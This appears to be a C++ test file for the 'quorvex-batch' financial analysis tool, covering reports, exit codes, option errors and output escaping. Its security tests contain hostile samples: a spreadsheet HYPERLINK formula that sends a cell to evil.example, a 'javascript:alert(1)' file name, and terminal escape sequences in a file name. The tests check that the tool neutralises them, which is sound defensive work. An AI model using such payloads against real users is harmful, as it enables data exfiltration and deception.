// quorvex-batch end to end in this process: the reports byte for byte those of the
// screens, the summary table, damaged files among good ones, the exit statuses, and the
// same output whatever the number of jobs.
#include <gtest/gtest.h>

#include <regex>
#include <set>

#include "analysis/loaded_project.h"
#include "batch_fixture.h"
#include "files/project_store.h"

namespace quorvex::batch {
namespace {

namespace fs = std::filesystem;

using testing::allSamples;
using testing::fileContents;
using testing::linesOf;
using testing::runBatchWith;
using testing::samplePath;

// Calls the batch tool inside the test process through runBatchWith, which returns the exit status
// and the text of both streams. The tests prepare project files in a temporary folder or take the
// samples as they are, then compare the streams and the written files with golden files, expected
// fragments or a second run. Project files with special contents are made by loading a sample,
// changing its fields and saving it again. Across the tests, 0 stands for success, 1 for a project
// that loads but cannot be computed, 2 for unusable files or arguments, and 130 for a stopped run.
TEST(BatchRun, TheReportsAreTheGoldenReportsOfTheScreensByteForByte)
{
    testing::TestFileSystem folder;
    // Three forms are asked for in one run, so each sample gives three files, such as
    // FLEET.pagewise.PRN.
    std::vector<std::string> arguments = {"--report", "pagewise",  "--report", "sideways",
                                          "--report", "delimited", "--out",    folder.folder().string()};
    for (const std::string& sample : allSamples()) arguments.push_back(sample);
    const testing::BatchResult result = runBatchWith(arguments);
    ASSERT_EQ(result.status, 0) << result.err;
    // The option's word and the golden file's word differ for one form: FLEET.delimited.PRN is
    // compared with FLEET.comma.PRN.
    const std::pair<const char*, const char*> forms[] = {
        {"pagewise", "pagewise"}, {"sideways", "sideways"}, {"delimited", "comma"}};
    for (const char* stem : {"APARTMNT", "FLEET", "PRINTSHP", "PUMPSTN", "WAREHSE"}) {
        for (const auto& [option, golden] : forms) {
            const std::string written = fileContents(folder.folder() / (std::string(stem) + "." + option + ".PRN"));
            const std::string expected = fileContents(testing::sourceDirectory / "tests" / "golden" /
                                                      (std::string(stem) + "." + golden + ".PRN"));
            // Two empty texts would compare equal, so the written report must also hold something.
            EXPECT_FALSE(written.empty()) << stem << " " << option;
            EXPECT_TRUE(written == expected) << stem << " " << option;
        }
    }
}

// The printer's form as the spooler gets it: two empty lines, condensed print and double
// width, the title; a file beside the project when no --out is given.
TEST(BatchRun, ThePrinterFormIsWrittenAsTheSpoolerGetsIt)
{
    testing::TestFileSystem folder;
    const std::filesystem::path copy = folder.folder() / "FLEET.DTA";
    // The project is copied because the report lands beside it; run on the sample itself, it would
    // be written into the source tree.
    std::filesystem::copy_file(samplePath("FLEET.DTA"), copy);
    ASSERT_EQ(runBatchWith({"--report", "printer", copy.string()}).status, 0);
    const std::string printed = fileContents(folder.folder() / "FLEET.printer.PRN");
    // The 23 characters are 4 for the two empty lines, 3 control codes, 14 for the title and 2 for
    // its line end. The literal is split before the title because D and E are hexadecimal digits
    // and would be read as part of the \x0e escape.
    EXPECT_EQ(printed.substr(0, 23),
              "\r\n\r\n\x0f\x1b\x0e"
              "DELIVERY FLEET\r\n");
}

TEST(BatchRun, TheSummaryTableHasARowAProjectInTheOrderGiven)
{
    // The order given is not alphabetical, so a table sorted by name would fail the checks of the
    // rows below.
    const testing::BatchResult result = runBatchWith({samplePath("WAREHSE.DTA"), samplePath("FLEET.DTA")});
    ASSERT_EQ(result.status, 0);
    EXPECT_EQ(result.err, "");  // no progress bar on a stream that is not a terminal
    const std::vector<std::string> lines = linesOf(result.out);
    // The heading and two projects.
    ASSERT_EQ(lines.size(), 3u);
    EXPECT_EQ(lines[0].substr(0, 4), "FILE");
    EXPECT_NE(lines[1].find("LEASED WAREHOUSE"), std::string::npos);
    EXPECT_NE(lines[1].find(" PV "), std::string::npos);
    EXPECT_NE(lines[1].find("1198538"), std::string::npos);  // its capitalized P.V.
    EXPECT_NE(lines[2].find("DELIVERY FLEET"), std::string::npos);
    // The rate is printed as a fraction with four decimals: 0.0569 is 5.69 %.
    EXPECT_NE(lines[2].find("  0.0569 "), std::string::npos);  // its internal rate of return
    EXPECT_EQ(lines[2].substr(lines[2].size() - 2), "ok");
}

// A file that ends early, a missing one and a folder among good files: each is named with
// its message, the others are calculated, and the exit status is 2.
TEST(BatchRun, DamagedAndMissingFilesAreNamedAndTheOthersGoOn)
{
    testing::TestFileSystem folder;
    const std::string damaged = (folder.folder() / "DAMAGED.DTA").string();
    // The stream is a temporary that closes at the end of the statement, so the file is complete
    // before the run reads it. Binary mode keeps the line ends as written, and the bad value
    // stands in the third line, which the message has to name.
    std::ofstream(damaged, std::ios::binary) << "Version 3.0\r\nBROKEN, 10, 10\r\n 1, 0, 0, x\r\n";
    const std::string missing = (folder.folder() / "MISSING.DTA").string();
    const testing::BatchResult result =
        runBatchWith({samplePath("FLEET.DTA"), damaged, missing, folder.folder().string(), samplePath("PRINTSHP.DTA")});
    EXPECT_EQ(result.status, 2);
    const std::vector<std::string> errors = linesOf(result.err);
    // One line for each of the three bad arguments, in the order given.
    ASSERT_EQ(errors.size(), 3u) << result.err;
    EXPECT_NE(errors[0].find(damaged + ": error "), std::string::npos) << errors[0];
    EXPECT_NE(errors[0].find("line 3"), std::string::npos) << errors[0];
    EXPECT_NE(errors[1].find(missing + ": error 53"), std::string::npos) << errors[1];
    EXPECT_NE(errors[2].find(": error 64"), std::string::npos) << errors[2];
    const std::vector<std::string> rows = linesOf(result.out);
    // The heading and five rows: a file that cannot be loaded keeps its place in the table.
    ASSERT_EQ(rows.size(), 6u);
    EXPECT_EQ(rows[1].substr(rows[1].size() - 2), "ok");
    EXPECT_NE(rows[2].find("error "), std::string::npos);
    // The last project comes after three failures and is still calculated.
    EXPECT_EQ(rows[5].substr(rows[5].size() - 2), "ok");
}

// A project without units in its first period has no shares: the division by its zero net
// revenues is an arithmetic fault, so it cannot be computed.
TEST(BatchRun, AProjectThatCannotBeComputedGivesExitStatusOne)
{
    testing::TestFileSystem folder;
    model::Project project = analysis::loadProject(samplePath("FLEET.DTA"));
    project.firstUnits = 0;
    // The units are held both as a first value and as a table by period; both are cleared so that
    // no units are left in either.
    project.units.fill(0);
    const std::string file = (folder.folder() / "NOUNITS.DTA").string();
    files::saveProjectPath(file, folder, project);
    const testing::BatchResult result = runBatchWith({samplePath("FLEET.DTA"), file});
    // The file itself is readable, so the status is 1 and not the 2 of a damaged or missing file.
    EXPECT_EQ(result.status, 1) << result.out;
    const std::vector<std::string> rows = linesOf(result.out);
    ASSERT_EQ(rows.size(), 3u);
    EXPECT_EQ(rows[2].find("ok"), std::string::npos);
}

TEST(BatchRun, OneJobAndEightJobsWriteTheSameBytes)
{
    testing::TestFileSystem folder;
    std::vector<std::string> files;
    // Four rounds of five samples and the missing file make 21 projects, more than the eight jobs,
    // so jobs have to take further work while others are still running.
    for (int copy = 0; copy < 4; ++copy)
        for (const std::string& sample : allSamples()) files.push_back(sample);
    files.push_back((folder.folder() / "MISSING.DTA").string());
    // Each run gets a CSV folder of its own, so the second does not replace the file that the
    // first is compared by.
    const auto run = [&](const char* jobs, const char* csv) {
        std::vector<std::string> arguments = {"--json", "-j", jobs, "--csv", (folder.folder() / csv).string()};
        arguments.insert(arguments.end(), files.begin(), files.end());
        return runBatchWith(arguments);
    };
    const testing::BatchResult one = run("1", "one");
    const testing::BatchResult eight = run("8", "eight");
    EXPECT_EQ(one.status, 2);
    // With --json there is no heading, and the missing file has a line as well: 21 lines for 21
    // files.
    EXPECT_EQ(linesOf(one.out).size(), files.size());
    EXPECT_TRUE(one.out == eight.out);
    EXPECT_EQ(one.err, eight.err);
    EXPECT_TRUE(fileContents(folder.folder() / "one" / "periods.csv") ==
                fileContents(folder.folder() / "eight" / "periods.csv"));
}

TEST(BatchRun, UsageErrorsHelpAndVersion)
{
    struct UsageCase {
        std::vector<std::string> arguments;
        int status;
        const char* expected;  // in standard output for status 0, in standard error for 2
    };
    // The two large trial counts fail differently: 18446744073709551615 is the greatest 64-bit
    // number and is refused by the range, while one more no longer fits in 64 bits, so just the
    // option's name is expected. A correlation is the same pair in either order, so "price,units"
    // followed by "units,price" counts as given twice.
    const UsageCase cases[] = {
        {{"--help"}, 0, "Usage: quorvex-batch"},
        {{"--version"}, 0, "quorvex-batch 3.21\n"},
        {{}, 2, "usage: quorvex-batch [OPTIONS] FILE.DTA..."},
        {{"--frobnicate", "X.DTA"}, 2, "--frobnicate"},
        {{"--report", "landscape", "X.DTA"}, 2, "landscape"},
        {{"-j", "0", "X.DTA"}, 2, "-j"},
        {{"--seed", "5", "X.DTA"}, 2, "--risk"},
        {{"--risk", "10", "--vary", "units=tri:1.2,1,0.8", "X.DTA"}, 2, "the mode must lie between"},
        {{"--risk", "10", "--vary", "margin=uni:0,1", "X.DTA"}, 2, "no factor 'margin'"},
        {{"--risk", "10", "--vary", "price=norm:1", "X.DTA"}, 2, "norm takes 2 numbers"},
        {{"--risk", "10", "--correlate", "price,units=1.5", "X.DTA"}, 2, "between -1 and 1"},
        // Sizes beyond what a run can hold, and settings that would be taken silently.
        {{"-j", "100000", "X.DTA"}, 2, "not in range 1 to 1024"},
        {{"-j", "30000", "X.DTA"}, 2, "not in range 1 to 1024"},
        {{"--risk", "18446744073709551615", "X.DTA"}, 2, "not in range 1 to 10000000"},
        {{"--risk", "18446744073709551616", "X.DTA"}, 2, "--risk"},
        {{"--risk", "10000000000", "X.DTA"}, 2, "not in range 1 to 10000000"},
        {{"--risk", "10", "--hurdle", "nan", "X.DTA"}, 2, "--hurdle: not a finite number"},
        {{"--risk", "10", "--seed", "-1", "X.DTA"}, 2, "--seed: '-1' is not a whole number"},
        {{"--risk", "10", "--seed", "18446744073709551616", "X.DTA"}, 2, "--seed"},
        {{"--risk", "10", "--vary", "units=uni:0.9,1", "--vary", "units=uni:1,1.1", "X.DTA"}, 2, "varied once only"},
        {{"--risk", "10", "--correlate", "price,units=0.5", "--correlate", "units,price=-0.5", "X.DTA"},
         2,
         "correlated once only"},
    };
    for (const UsageCase& usage : cases) {
        const testing::BatchResult result = runBatchWith(usage.arguments);
        EXPECT_EQ(result.status, usage.status) << result.err;
        // Help and version are results and belong on standard output; complaints belong on
        // standard error.
        const std::string& where = usage.status == 0 ? result.out : result.err;
        EXPECT_NE(where.find(usage.expected), std::string::npos) << where;
        if (usage.status == 2) {
            // Besides its own message, each refused command line also shows how the tool is used.
            EXPECT_NE(result.err.find("usage: "), std::string::npos) << result.err;
        }
    }
    const std::vector<std::string> help = linesOf(runBatchWith({"--help"}).out);
    // Guards the loop below, which would pass without checking anything if the help were empty.
    EXPECT_GT(help.size(), 20u);
    for (const std::string& line : help) EXPECT_LE(line.size(), 80u) << line;
}

TEST(BatchRun, EveryProjectHasItsOwnPageAndReportsAndTheLinksAreRelativePaths)
{
    testing::TestFileSystem folder;
    fs::create_directories(folder.folder() / "sub");
    // Every project has the same contents, so the pages and reports can be kept apart by file name
    // alone.
    const std::string fleet = fileContents(samplePath("FLEET.DTA"));
    std::vector<std::string> files;
    // The names are chosen to collide or to mislead a link: two files share the stem A, A-2 is a
    // likely name for a numbered second A, index would take the place of the index page,
    // "javascript:" reads as a scheme, # begins a fragment and % begins an escape.
    for (const char* name :
         {"A.DTA", "sub/A.DTA", "A-2.DTA", "index.DTA", "javascript:alert(1);window.DTA", "a#b.DTA", "100%.DTA"}) {
        folder.put(name, fleet);
        files.push_back((folder.folder() / name).string());
    }
    const fs::path html = folder.folder() / "html";
    const fs::path reports = folder.folder() / "reports";  // made by --out, as --html makes its folder
    std::vector<std::string> arguments = {"--html", html.string(), "--report", "pagewise", "--out", reports.string()};
    arguments.insert(arguments.end(), files.begin(), files.end());
    ASSERT_EQ(runBatchWith(arguments).status, 0);

    // Each link of the index is "./" and a percent-encoded name, and opens its own file's page.
    const std::string index = fileContents(html / "index.html");
    // The first group is the link's target, the second its visible text.
    const std::regex link("<a href=\"([^\"]*)\">([^<]*)</a>");
    // A set, so two links to one page count once and the size check after the loop finds projects
    // that share a page.
    std::set<std::string> pages;
    // The iterator refers to both the text and the expression, so both are named variables that
    // outlive the loop.
    for (auto match = std::sregex_iterator(index.begin(), index.end(), link); match != std::sregex_iterator();
         ++match) {
        const std::string href = (*match)[1];
        // With "./" in front, a browser takes the target as a relative path whatever follows. A
        // colon is not among the characters allowed below, so it has to arrive percent-encoded.
        ASSERT_TRUE(href.starts_with("./")) << href;
        ASSERT_EQ(href.find_first_not_of("./-_~%0123456789ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz"),
                  std::string::npos)
            << href;
        std::string name;
        for (std::size_t i = 2; i < href.size(); ++i) {
            if (href[i] != '%') {
                name += href[i];
                continue;
            }
            // Two hexadecimal digits give one byte: %23 is 35, the character #. The extra step of
            // 2 and the loop's own step pass over the whole escape.
            name += static_cast<char>(std::stoi(href.substr(i + 1, 2), nullptr, 16));
            i += 2;
        }
        // The decoded name must be that of a file on disk, and that page must contain the text of
        // the link leading to it.
        EXPECT_NE(fileContents(html / name).find((*match)[2].str()), std::string::npos) << name;
        pages.insert(name);
    }
    EXPECT_EQ(pages.size(), files.size());
    // The project named index must get a page under another name, or it and the index would
    // overwrite each other.
    EXPECT_FALSE(pages.contains("index.html"));
    // One report a project: the two files with the stem A must not share one.
    EXPECT_EQ(std::distance(fs::directory_iterator(reports), fs::directory_iterator()),
              static_cast<std::ptrdiff_t>(files.size()));
}

TEST(BatchRun, TextCellsOfTheCsvThatReadAsFormulasAreText)
{
    testing::TestFileSystem folder;
    model::Project project = analysis::loadProject(samplePath("FLEET.DTA"));
    // A spreadsheet takes a cell that begins with = as a formula. The quotes inside the label test
    // the CSV quoting at the same time.
    project.lineLabels[2] = "=HYPERLINK(\"http://evil.example/?\"&D3)";
    files::saveProjectPath((folder.folder() / "LABEL.DTA").string(), folder, project);
    const fs::path csv = folder.folder() / "csv";
    ASSERT_EQ(runBatchWith({"--csv", csv.string(), (folder.folder() / "LABEL.DTA").string()}).status, 0);
    const std::string labels = fileContents(csv / "labels.csv");
    // The cell gets an apostrophe before the =, quotes around the whole and each inner quote
    // doubled; the line end shows that it closes the row.
    EXPECT_NE(labels.find(",\"'=HYPERLINK(\"\"http://evil.example/?\"\"&D3)\"\r\n"), std::string::npos) << labels;
    // The label must appear neither bare nor quoted without its apostrophe.
    EXPECT_EQ(labels.find(",=HYPERLINK"), std::string::npos);
    EXPECT_EQ(labels.find(",\"=HYPERLINK"), std::string::npos);
    const std::string rows = fileContents(csv / "periods.csv");
    // A minus sign can begin a formula too, but figures are left alone: an apostrophe would turn
    // them into text that no longer adds up.
    EXPECT_NE(rows.find(",-"), std::string::npos) << "a negative figure stays a number";
    EXPECT_EQ(rows.find(",'-"), std::string::npos);
}

TEST(BatchRun, ControlCharactersOfFileNamesReachTheTerminalEscaped)
{
    // On a terminal the first sequence sets the window title, ended by the bell character, and the
    // second clears the screen.
    const std::string file = "/no/such/\x1B]0;owned\x07\x1B[2J.DTA";
    const testing::BatchResult result = runBatchWith({file});
    EXPECT_EQ(result.status, 2);
    // Each control byte is shown as four printable characters, a backslash, an x and two digits;
    // the rest of the name stays as it is.
    EXPECT_NE(result.err.find("/no/such/\\x1B]0;owned\\x07\\x1B[2J.DTA: error 53"), std::string::npos) << result.err;
    // Both streams are checked, the table as well as the error message.
    for (const std::string& text : {result.out, result.err})
        EXPECT_EQ(text.find_first_of("\x07\x1B"), std::string::npos) << text;
}

TEST(BatchRun, AProgressBarOnATerminalOnlyForMoreThanAFewProjects)
{
    std::vector<std::string> many = allSamples();
    // The same flag with five projects and with one: five bring the bar, which ends at 5/5, and
    // one brings nothing on standard error.
    const testing::BatchResult manyOnTerminal = runBatchWith(many, true);
    EXPECT_NE(manyOnTerminal.err.find("5/5 projects"), std::string::npos);
    const testing::BatchResult fewOnTerminal = runBatchWith({samplePath("FLEET.DTA")}, true);
    EXPECT_EQ(fewOnTerminal.err, "");
}

TEST(BatchRun, AStopBeforeTheStartCalculatesNothingAndSaysSo)
{
    // The flag is set before the run begins, so this tests that it is looked at before the first
    // project and not just between projects.
    const std::atomic<bool> stop{true};
    const testing::BatchResult result = runBatchWith(allSamples(), false, &stop);
    EXPECT_EQ(result.status, 130);
    // The total still counts every project given, though none was begun.
    EXPECT_NE(result.err.find("stopped after 0 of 5 projects"), std::string::npos) << result.err;
}

}  // namespace
}  // namespace quorvex::batch
